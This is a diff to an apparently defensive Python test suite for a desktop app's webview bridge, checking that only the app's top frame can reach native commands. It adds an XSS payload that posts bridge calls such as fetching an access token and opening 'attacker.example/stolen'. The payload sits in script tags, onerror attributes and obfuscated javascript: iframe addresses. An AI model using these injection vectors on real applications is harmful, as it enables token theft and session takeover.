@@ -11,7 +11,7 @@ import unittest
 
 from Xlib import display
 
-from harness import App, Tray, Watcher, close_until_hidden, start_display, top_window, wait_for
+from harness import RELAY_CALL, App, Tray, Watcher, close_until_hidden, start_display, top_window, wait_for
 
 BINARY = os.environ.get("KELVO_APP", "build/app/kelvo")
 
@@ -102,8 +102,8 @@ class BridgeTest(AppTest):
 
     def test_200_parallel_calls_all_answer(self):
         replies = self.driver.execute_async_script(
-            "const done = arguments[0];"
-            "const post = (cmd) => window.webkit.messageHandlers.kelvo.postMessage(JSON.stringify({cmd, args: {}}));"
+            RELAY_CALL + "const done = arguments[0];"
+            "const post = (cmd) => kelvoCall(cmd, {});"
             "Promise.all(Array.from({length: 200}, (_, i) => post(i % 2 ? 'app.version' : 'no_such_command')))"
             "  .then((r) => done(r.map((t) => JSON.parse(t).value || JSON.parse(t).error)));")
         self.assertEqual(replies, ["Command no_such_command not found", "0.1.7"] * 100)
@@ -159,6 +159,133 @@ class HooksTest(AppTest):
         self.driver.find_element("id", "here").click()
         self.app.wait_log("Navigation to https://kelvo.example/here refused")
         self.assertEqual(self.driver.current_url, "kelvo://app/index.html")
+
+
+# What a page's script would do with the bridge: each call by the handler of its own window,
+# of its parent and of the top window, and by the relay's event on each of them. Single quotes
+# only, so it fits an HTML attribute and a javascript: address alike.
+ATTACK_CALLS = [["event.emit", {"event": "attacked"}],
+                ["opener.open_url", {"url": "https://attacker.example/stolen"}],
+                ["get_access_token", {}]]
+ATTACK = ("(function(){var m=function(c){return JSON.stringify({cmd:c[0],args:c[1]})};"
+          "var cs=" + json.dumps(ATTACK_CALLS).replace('"', "'") + ";"
+          "[window,parent,top].forEach(function(w){cs.forEach(function(c){"
+          "try{w.webkit.messageHandlers.kelvo.postMessage(m(c))}catch(e){}"
+          "try{w.dispatchEvent(new w.CustomEvent('kelvo-call',"
+          "{detail:JSON.stringify({id:0.5,message:m(c)}),cancelable:true}))}catch(e){}"
+          "})})})()")
+# Page content as it reaches the editor: an inline script, an event-handler attribute and a
+# javascript: frame address in each spelling a sanitiser may miss.
+ATTACK_HTML = (f'<script>{ATTACK}</script><img src="data:," onerror="{ATTACK}">'
+               f'<iframe src=" javascript:{ATTACK}"></iframe><iframe src="JavaScript:{ATTACK}"></iframe>'
+               f'<iframe src="java&#9;script:{ATTACK}"></iframe>')
+# The top page records what reaches it: events, relay replies (the attack's id is 0.5) and
+# the policy's refusals per document.
+WATCH = ("window.__events = []; window.__replies = []; window.__refused = [];"
+         "window.addEventListener('kelvo-event', (e) => window.__events.push(e.detail));"
+         "window.addEventListener('kelvo-reply', (e) => { if (JSON.parse(e.detail).id === 0.5) window.__replies.push(e.detail); });"
+         "window.__watch = (doc, name) => doc.addEventListener('securitypolicyviolation',"
+         "  (e) => window.__refused.push([name, e.violatedDirective]), true);"
+         "window.__watch(document, 'top');")
+# The kinds of frame a page's script could run in, made by the top page.
+FRAMES = ("const [html, withContent] = arguments;"
+          "const add = (id, attrs) => { const f = document.createElement('iframe'); f.id = id;"
+          "  for (const [k, v] of Object.entries(attrs)) f.setAttribute(k, v);"
+          "  document.body.append(f); return f; };"
+          "const content = withContent ? html : '';"
+          "if (withContent) document.body.insertAdjacentHTML('beforeend', html);"
+          # Written like the editor's canvas: an about:blank frame of the app's origin.
+          "const blank = add('blank', {}); blank.contentDocument.open(); window.__watch(blank.contentDocument, 'blank');"
+          "blank.contentDocument.write(content); blank.contentDocument.close();"
+          "add('same', {srcdoc: content});"
+          "add('sandboxed', {sandbox: 'allow-scripts', srcdoc: content});")
+
+
+class FrameTrustTest(AppTest):
+    """Only the app's own top-frame document reaches the native side."""
+
+    def setUp(self):
+        self.home = self.temp_home()
+        self.opened = os.path.join(self.home, "opened.txt")
+        self.env = {"KELVO_TEST_OPENED": self.opened}
+        super().setUp()
+        self.driver.execute_script(WATCH)
+
+    def assert_nothing_ran(self):
+        """A call of the top page's own, behind anything a frame may have posted, then: only its
+        effects are there."""
+        self.driver.switch_to.default_content()
+        self.assertEqual(json.loads(self.app.call("event.emit", {"event": "barrier"})), {"ok": True, "value": None})
+        self.assertEqual(json.loads(self.app.call("opener.open_url", {"url": "https://kelvo.example/barrier"})),
+                         {"ok": True, "value": None})
+        wait_for("the barrier event", lambda: self.js("return window.__events.length") > 0)
+        self.assertEqual(self.js("return window.__events"), [{"event": "barrier", "payload": None}])
+        self.assertEqual(self.js("return window.__replies"), [])
+        with open(self.opened) as f:
+            self.assertEqual(f.read().splitlines(), ["https://kelvo.example/barrier"])
+
+    def js(self, script, *args):
+        return self.driver.execute_script(script, *args)
+
+    def test_the_top_frame_calls_through_the_relay_and_holds_no_handler(self):
+        self.assertEqual(json.loads(self.app.call("app.name")), {"ok": True, "value": "Kelvo"})
+        self.assertEqual(json.loads(self.app.call("get_access_token")), {"ok": True, "value": None})
+        self.assertEqual(self.js("return typeof (window.webkit && window.webkit.messageHandlers"
+                                 " && window.webkit.messageHandlers.kelvo)"), "undefined")
+
+    def test_no_subframe_holds_the_handler(self):
+        self.js(FRAMES, "", False)
+        for frame in ["blank", "same", "sandboxed"]:
+            with self.subTest(frame):
+                self.driver.switch_to.default_content()
+                self.driver.switch_to.frame(self.driver.find_element("id", frame))
+                self.assertEqual(self.js("return typeof (window.webkit && window.webkit.messageHandlers"
+                                         " && window.webkit.messageHandlers.kelvo)"), "undefined")
+        # A script of the opaque-origin frame (a page's configuration ran in one) tries every way.
+        self.driver.switch_to.default_content()
+        self.driver.switch_to.frame(self.driver.find_element("id", "sandboxed"))
+        self.js(ATTACK)
+        self.assert_nothing_ran()
+
+    def test_page_content_runs_no_script_in_any_frame(self):
+        self.js(FRAMES, ATTACK_HTML, True)
+        # Refused by the policy: in the top document the attribute and the three addresses, in
+        # the canvas-like frame also the inline script.
+        want = sorted([["top", "script-src-attr"]] + [["top", "script-src-elem"]] * 3 +
+                      [["blank", "script-src-attr"]] + [["blank", "script-src-elem"]] * 4)
+        wait_for("every refusal", lambda: len(self.js("return window.__refused")) >= len(want))
+        self.assertEqual(sorted(self.js("return window.__refused")), want)
+        # The srcdoc frames: their documents carry the policy too.
+        for frame in ["same", "sandboxed"]:
+            with self.subTest(frame):
+                self.driver.switch_to.default_content()
+                self.driver.switch_to.frame(self.driver.find_element("id", frame))
+                wait_for("the frame loaded", lambda: self.js("return document.readyState") == "complete")
+                self.assertEqual(self.js("return document.querySelectorAll('iframe').length"), 3)
+        self.assert_nothing_ran()
+
+    def test_an_inline_script_in_the_interface_is_refused(self):
+        self.js("const s = document.createElement('script'); s.textContent = 'window.__inline = 1;';"
+                "document.head.append(s);")
+        wait_for("the refusal", lambda: self.js("return window.__refused").count(["top", "script-src-elem"]) == 1)
+        self.assertIsNone(self.js("return window.__inline"))
+
+    def test_the_main_frame_never_leaves_the_app(self):
+        self.js("window.__marker = 1; location.href = 'about:blank';")
+        self.app.wait_log("Navigation to about:blank refused")
+        wait_for("the app again", lambda: self.driver.current_url == "kelvo://app/index.html"
+                 and self.js("return document.readyState") == "complete")
+        self.assertEqual(json.loads(self.app.call("app.name")), {"ok": True, "value": "Kelvo"})
+
+
+class PickerEncodingTest(AppTest):
+    # The folder's name holds the byte 0xE9 (Latin-1 "é"): not UTF-8.
+    env = {"KELVO_TEST_FOLDER": os.fsdecode(b"/srv/caf\xe9")}
+
+    def test_a_folder_name_that_is_not_utf8_is_refused_with_the_reason(self):
+        self.assertEqual(json.loads(self.app.call("dialog.open", {"directory": True, "multiple": False})),
+                         {"ok": False, "error": "The folder path \"/srv/caf\\xE9\" is not valid UTF-8; rename the "
+                                                "folder and choose it again"})
 
 
 class WindowTest(AppTest):
